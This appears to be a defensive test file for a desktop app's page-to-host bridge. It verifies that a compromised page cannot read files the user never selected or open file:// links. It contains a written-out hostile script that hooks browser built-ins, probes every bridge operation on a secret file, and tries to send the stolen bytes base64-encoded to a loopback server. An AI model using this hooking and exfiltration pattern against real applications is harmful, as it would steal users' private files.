// A page whose script is not ours, in the real host's window: a script run in the page's own world
// through DevTools hooks every built-in the bridge could use, then calls every bridge operation on a
// file the user never picked (~/secret.jpg, 0600, in a temporary HOME) and on a .jpg link to a text
// file. It must get no File, no byte and nothing it can send out; trust comes only from the user's drop.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import type { Protocol } from 'devtools-protocol';
import { BRIDGE_OPERATIONS } from '../../app/contracts/bridge';
import { makeClip, tempDir } from '../kit/fixtures';
import { makeZenityStandIn } from '../kit/zenity_stand_in';
import { openHostPage, type HostSession } from '../page/kit/host_session';

const home = tempDir('qrvx-hostile-home-');
const secret = path.join(home, 'secret.jpg');
const notes = path.join(home, 'notes.txt');
const link = path.join(home, 'holiday.jpg');
// Text that only the two files hold: any of it in the page's hands, as text or base64, is a leak.
const SECRET_TEXT = 'SECRET-BYTES-7f3a9c';
const NOTES_TEXT = 'PRIVATE-NOTES-51e2d0';
const previousHome = process.env.HOME;

let s: HostSession;
let server: http.Server;
let port = 0;
const serverSaw: string[] = [];
let restoreZenity: () => void = () => undefined;

before(async () => {
  process.env.HOME = home;
  fs.writeFileSync(secret, `\xff\xd8\xff\xe0${SECRET_TEXT}`, { mode: 0o600 });
  fs.writeFileSync(notes, NOTES_TEXT);
  fs.symlinkSync(notes, link);
  server = http.createServer((req, res) => {
    serverSaw.push(req.url ?? '');
    res.end('ok');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  port = (server.address() as AddressInfo).port;
  // Every dialog the page asks for is cancelled: the user picks nothing.
  const zenity = makeZenityStandIn();
  zenity.exitWith(1);
  restoreZenity = zenity.activate();
  s = await openHostPage({ allowConsoleErrors: [/./] });
});
after(async () => {
  await s?.close();
  restoreZenity();
  server?.close();
  process.env.HOME = previousHome;
});

/**
 * The hostile script: hooks first, then every operation on both files, then any bytes it found sent to
 * the loopback server. Returns what the hooks saw and every reply, as text.
 */
const HOSTILE = String(async function hostile(files: string[], ops: Array<{ name: string; kind: string }>, port: number) {
  const seen: string[] = [];
  (window as unknown as { __hostileSeen: string[] }).__hostileSeen = seen;
  const grabbed: Blob[] = [];
  const look = (where: string, value: unknown): void => {
    if (value instanceof Blob) {
      seen.push(`${where}: ${Object.prototype.toString.call(value)} ${(value as File).name ?? ''}`);
      grabbed.push(value);
    } else if (value instanceof FileList || value instanceof DataTransfer) {
      for (const file of Array.from(value instanceof DataTransfer ? value.files : value)) look(`${where} list`, file);
    } else if (value instanceof ArrayBuffer || ArrayBuffer.isView(value)) {
      seen.push(`${where}: bytes`);
    } else if (value instanceof Event) {
      const e = value as Event & { dataTransfer?: DataTransfer | null; detail?: unknown; data?: unknown };
      if (e.dataTransfer) look(`${where} ${e.type}`, e.dataTransfer);
      if (typeof e.detail === 'string' || (typeof e.detail === 'object' && e.detail !== null)) seen.push(`${where} ${e.type}: detail ${String(e.detail).slice(0, 80)}`);
      if ('data' in e && e.data) look(`${where} ${e.type} data`, e.data);
    }
  };
  const hook = (owner: Record<string, unknown>, name: string, where: string): void => {
    const original = owner[name] as (...a: unknown[]) => unknown;
    owner[name] = function (this: unknown, ...args: unknown[]) {
      for (const a of args) look(where, a);
      look(`${where} this`, this);
      return original.apply(this, args);
    };
  };
  hook(Map.prototype as never, 'set', 'Map.set');
  hook(WeakMap.prototype as never, 'set', 'WeakMap.set');
  hook(window as never, 'postMessage', 'postMessage');
  hook(MessagePort.prototype as never, 'postMessage', 'MessagePort.postMessage');
  hook(EventTarget.prototype as never, 'dispatchEvent', 'dispatchEvent');
  const addListener = EventTarget.prototype.addEventListener;
  EventTarget.prototype.addEventListener = function (this: EventTarget, type: string, listener: unknown, options?: unknown) {
    const wrapped = typeof listener === 'function' ? function (this: unknown, e: Event) {
      look(`listener ${type}`, e);
      return (listener as (e: Event) => unknown).call(this, e);
    } : listener;
    return addListener.call(this, type, wrapped as EventListener, options as boolean);
  };
  const filesGet = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'files')!;
  Object.defineProperty(HTMLInputElement.prototype, 'files', {
    configurable: true,
    get(this: HTMLInputElement) {
      const list = filesGet.get!.call(this) as FileList | null;
      if (list) look('input.files', list);
      return list;
    },
    set(this: HTMLInputElement, v: FileList) {
      look('input.files=', v);
      filesGet.set!.call(this, v);
    },
  });
  const transfers: DataTransfer[] = [];
  const Original = DataTransfer;
  (window as unknown as { DataTransfer: unknown }).DataTransfer = class extends Original {
    constructor() {
      super();
      transfers.push(this);
    }
  };
  for (const name of ['setData', 'clearData', 'setDragImage'] as const) hook(Original.prototype as never, name, `DataTransfer.${name}`);
  const itemsGet = Object.getOwnPropertyDescriptor(Original.prototype, 'items')!.get!;
  Object.defineProperty(Original.prototype, 'items', {
    configurable: true,
    get(this: DataTransfer) {
      look('DataTransfer.items', this);
      return itemsGet.call(this);
    },
  });
  for (const type of ['drop', 'dragstart', 'dragend', 'change', 'input', 'message']) {
    addListener.call(window, type, (e: Event) => look(`window ${type}`, e), true);
    addListener.call(document, type, (e: Event) => look(`document ${type}`, e), true);
  }

  const bridge = (window as unknown as { desktopBridge: Record<string, (...a: unknown[]) => unknown> }).desktopBridge;
  const replies: string[] = [];
  const settle = (name: string, value: unknown): unknown => {
    look(`reply ${name}`, value);
    try {
      replies.push(`${name}: ${JSON.stringify(value)}`);
    } catch {
      replies.push(`${name}: (not JSON)`);
    }
    return value;
  };
  const within = <T,>(p: Promise<T>): Promise<unknown> => Promise.race([p, new Promise((r) => setTimeout(() => r('(still running)'), 20_000))]);

  for (const file of files) {
    // A card for the file, made by the page: its dragstart asks for the file as the page's own card would.
    const card = document.createElement('div');
    card.className = 'library-card';
    card.draggable = true;
    card.dataset.outputPath = file;
    card.textContent = 'card';
    card.style.cssText = 'position:fixed;left:20px;top:20px;width:200px;height:120px;z-index:99999;background:#333';
    card.id = 'hostile-card';
    document.getElementById('hostile-card')?.remove();
    document.body.append(card);
    addListener.call(card, 'dragstart', (e: Event) => {
      bridge.startLibraryItemDrag(file);
      look('card dragstart after ask', e);
      const data = (e as DragEvent).dataTransfer;
      if (data) for (const item of Array.from(itemsGet.call(data) as DataTransferItemList)) look('item', item.getAsFile());
    });
    const calls: Array<Promise<unknown>> = [];
    for (const op of ops) {
      const fn = bridge[op.name];
      const args: Record<string, unknown[]> = {
        convert: [{ conversionType: 'image-to-png' }, [file]],
        createGrid: [{}, [file]],
        detectSequence: [file],
        getYouTubeMetadata: [`file://${file}`],
        downloadVideo: [`file://${file}`, {}],
        openExternalUrl: [`file://${file}`],
        installBinary: ['ffmpeg-does-not-exist'],
      };
      const given = args[op.name] ?? [file, { path: file, filePath: file, sourcePath: file, outputDir: file }];
      if (op.kind === 'request') {
        calls.push(within(Promise.resolve().then(() => fn(...given))).then((v) => settle(op.name, v), (e: Error) => settle(op.name, `rejected: ${e.message}`)));
      } else if (op.kind === 'notice') {
        fn(...given);
      } else if (op.kind === 'lookup') {
        settle(op.name, fn(new File(['x'], file)));
      } else {
        fn((v: unknown) => look(`push ${op.name}`, v));
      }
    }
    await Promise.all(calls);
    // A synthetic drag of the card: the page's own dragstart with a DataTransfer it made.
    const made = new DataTransfer();
    card.dispatchEvent(new DragEvent('dragstart', { bubbles: true, cancelable: true, dataTransfer: made }));
    look('synthetic dragstart data', made);
  }
  for (const t of transfers) look('made DataTransfer', t);

  // Whatever was found goes out, as the attack did.
  for (const blob of grabbed) {
    const bytes = new Uint8Array(await blob.arrayBuffer());
    const data = btoa(String.fromCharCode(...bytes));
    await within(Promise.resolve(bridge.getYouTubeMetadata(`http://127.0.0.1:${port}/?data=${encodeURIComponent(data)}`)));
  }
  return { seen, replies, grabbed: grabbed.length };
});

/** Presses on the page's hostile card and moves away; the drag the browser would start, or null. */
async function dragHostileCard(session: HostSession): Promise<Protocol.Input.DragData | null> {
  const cdp = await session.page.createCDPSession();
  const mouse = (type: 'mousePressed' | 'mouseMoved' | 'mouseReleased', x: number, y: number) =>
    cdp.send('Input.dispatchMouseEvent', { type, x, y, button: 'left', buttons: type === 'mouseReleased' ? 0 : 1, clickCount: 1 });
  try {
    await cdp.send('Input.setInterceptDrags', { enabled: true });
    const started = new Promise<Protocol.Input.DragData>((resolve) => cdp.once('Input.dragIntercepted', (e: Protocol.Input.DragInterceptedEvent) => resolve(e.data)));
    await cdp.send('Input.dispatchMouseEvent', { type: 'mouseMoved', x: 100, y: 60 });
    await mouse('mousePressed', 100, 60);
    for (let i = 1; i <= 8; i++) await mouse('mouseMoved', 100 + i * 12, 60 + i * 6);
    const data = await Promise.race([started, new Promise<null>((r) => setTimeout(() => r(null), 1000))]);
    if (data) await cdp.send('Input.dispatchDragEvent', { type: 'dragCancel', x: 196, y: 108, data });
    await mouse('mouseReleased', 196, 108);
    return data;
  } finally {
    await cdp.send('Input.setInterceptDrags', { enabled: false }).catch(() => {});
    await cdp.detach().catch(() => {});
  }
}

describe('a compromised page in the host window', { timeout: 240_000 }, () => {
  let outcome: { seen: string[]; replies: string[]; grabbed: number };

  before(async () => {
    const ops = BRIDGE_OPERATIONS.map((op) => ({ name: op.name, kind: op.kind }));
    outcome = (await s.page.evaluate(`(${HOSTILE})(${JSON.stringify([secret, link])}, ${JSON.stringify(ops)}, ${port})`)) as typeof outcome;
  });

  test('no hook of the page sees a File, bytes or a bridge message, and the loopback server hears nothing', async () => {
    assert.deepEqual(outcome.seen, []);
    assert.equal(outcome.grabbed, 0);
    // Once more with the user's own hand: a real drag of the page's card for the last file.
    const drag = await dragHostileCard(s);
    assert.deepEqual(drag?.files ?? [], [], 'a real drag of the page-made card carries no file');
    assert.deepEqual(await s.page.evaluate('window.__hostileSeen'), [], 'nor did the hooks see anything of that drag');
    assert.deepEqual(serverSaw, []);
    const all = outcome.replies.join('\n');
    for (const text of [SECRET_TEXT, NOTES_TEXT, Buffer.from(SECRET_TEXT).toString('base64').slice(0, 12), Buffer.from(NOTES_TEXT).toString('base64').slice(0, 12)]) {
      assert.ok(!all.includes(text), `a reply holds the files' contents: ${text}`);
    }
  });

  test('openExternalUrl refused the file addresses', () => {
    const replies = outcome.replies.filter((r) => r.startsWith('openExternalUrl:'));
    assert.equal(replies.length, 2);
    for (const r of replies) assert.match(r, /"ok":false/);
  });

  test("no reply tells either file's size or times", () => {
    const all = outcome.replies.join('\n');
    for (const file of [secret, notes]) {
      const stat = fs.statSync(file);
      for (const fact of [`"size":${stat.size}`, new Date(stat.mtimeMs).toISOString(), new Date(stat.birthtimeMs).toISOString()]) {
        assert.ok(!all.includes(fact), `a reply tells ${path.basename(file)}'s ${fact}`);
      }
    }
  });
});

describe('a link opens only from the user\'s own click', { timeout: 60_000 }, () => {
  const bin = path.join(tempDir('qrvx-opener-'), 'bin');
  const opened = path.join(path.dirname(bin), 'opened.txt');
  let restorePath: () => void = () => undefined;
  before(() => {
    fs.mkdirSync(bin);
    fs.writeFileSync(path.join(bin, 'xdg-open'), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`, { mode: 0o755 });
    const prev = process.env.PATH;
    process.env.PATH = `${bin}:${prev}`;
    restorePath = () => (process.env.PATH = prev);
  });
  after(() => restorePath());
  const openedUrls = () => (fs.existsSync(opened) ? fs.readFileSync(opened, 'utf8').split('\n').filter(Boolean) : []);

  test('without a click nothing opens; a click opens one http link; a file address never opens', async () => {
    // A fresh document: no input of an earlier test counts as this one's click.
    await s.page.reload({ waitUntil: 'load' });
    const cdp = await s.page.createCDPSession();
    const inPage = async (expression: string): Promise<unknown> => {
      const { result, exceptionDetails } = await cdp.send('Runtime.evaluate', { expression, awaitPromise: true, returnByValue: true });
      if (exceptionDetails) throw new Error(exceptionDetails.text);
      return result.value;
    };
    try {
      const bare = (await inPage(`desktopBridge.openExternalUrl('http://127.0.0.1:${port}/no-click')`)) as { ok: boolean; error?: string };
      assert.equal(bare.ok, false);
      assert.match(String(bare.error), /click or key press/);
      await inPage(`(() => {
        document.getElementById('link-button')?.remove();
        const b = document.createElement('button');
        b.id = 'link-button';
        b.textContent = 'open';
        b.style.cssText = 'position:fixed;left:20px;top:200px;width:120px;height:40px;z-index:99999';
        window.__opens = [];
        b.addEventListener('click', () => {
          window.__linkUrls.forEach((url, i) => desktopBridge.openExternalUrl(url).then((r) => { window.__opens[i] = r; window.__done++; }));
        });
        document.body.append(b);
      })()`);
      const click = async (urls: string[]) => {
        await inPage(`window.__opens = []; window.__done = 0; window.__linkUrls = ${JSON.stringify(urls)}`);
        for (const type of ['mousePressed', 'mouseReleased'] as const) {
          await cdp.send('Input.dispatchMouseEvent', { type, x: 80, y: 220, button: 'left', buttons: type === 'mousePressed' ? 1 : 0, clickCount: 1 });
        }
        for (let i = 0; i < 100 && ((await inPage('window.__done')) as number) < urls.length; i++) await new Promise((r) => setTimeout(r, 50));
        return (await inPage('window.__opens')) as Array<{ ok: boolean; error?: string }>;
      };
      // One click, two links: the first opens, the second finds the activation used.
      const [first, second] = await click([`http://127.0.0.1:${port}/clicked`, `http://127.0.0.1:${port}/again`]);
      assert.deepEqual(first, { ok: true });
      assert.equal(second.ok, false);
      const [file] = await click([`file://${secret}`]);
      assert.equal(file.ok, false);
      assert.equal(file.error, '열 수 없는 URL입니다.');
      for (let i = 0; i < 50 && openedUrls().length < 1; i++) await new Promise((r) => setTimeout(r, 100));
      assert.deepEqual(openedUrls(), [`http://127.0.0.1:${port}/clicked`]);
    } finally {
      await cdp.detach().catch(() => {});
    }
  });
});

describe('trust comes only from the user\'s own drop', { timeout: 120_000 }, () => {
  const dir = tempDir('qrvx-hostile-drop-');
  const clip = makeClip(dir, { seconds: 1, width: 64, height: 48, name: 'dropped.mp4' });
  const other = makeClip(dir, { seconds: 1, width: 64, height: 48, name: 'never dropped.mp4' });

  const analyze = (file: string) =>
    s.page.evaluate(
      (f) =>
        (window as unknown as { desktopBridge: { analyzeSceneCuts(p: string, o: object): Promise<unknown> } }).desktopBridge
          .analyzeSceneCuts(f, {})
          .then((v) => JSON.stringify(v), (e: Error) => `rejected: ${e.message}`),
      file,
    );

  test('a synthetic drop of any File leaves its file untrusted; the user\'s real drop trusts it', async () => {
    // The page drops what it can make or hold: a File of its own named as the clip, on every target.
    await s.page.evaluate((f) => {
      const data = new DataTransfer();
      data.items.add(new File(['x'], f.split('/').pop()!, { type: 'video/mp4' }));
      for (const target of [document.body, document.getElementById('drop-zone'), window]) {
        target?.dispatchEvent(new DragEvent('drop', { bubbles: true, cancelable: true, dataTransfer: data }));
      }
    }, other);
    await new Promise((r) => setTimeout(r, 500));
    assert.match(await analyze(other), /Untrusted scene analysis source path/);

    // The same gesture by the user (a drop the browser itself delivers) makes the clip known.
    const cdp = await s.page.createCDPSession();
    const data = { items: [], files: [clip], dragOperationsMask: 1 };
    for (const type of ['dragEnter', 'dragOver', 'drop'] as const) await cdp.send('Input.dispatchDragEvent', { type, x: 300, y: 300, data });
    await cdp.detach();
    let reply = '';
    for (let i = 0; i < 50; i++) {
      reply = await analyze(clip);
      if (!/Untrusted/.test(reply)) break;
      await new Promise((r) => setTimeout(r, 100));
    }
    assert.doesNotMatch(reply, /Untrusted/);
    // And still not the other clip.
    assert.match(await analyze(other), /Untrusted scene analysis source path/);
  });
});
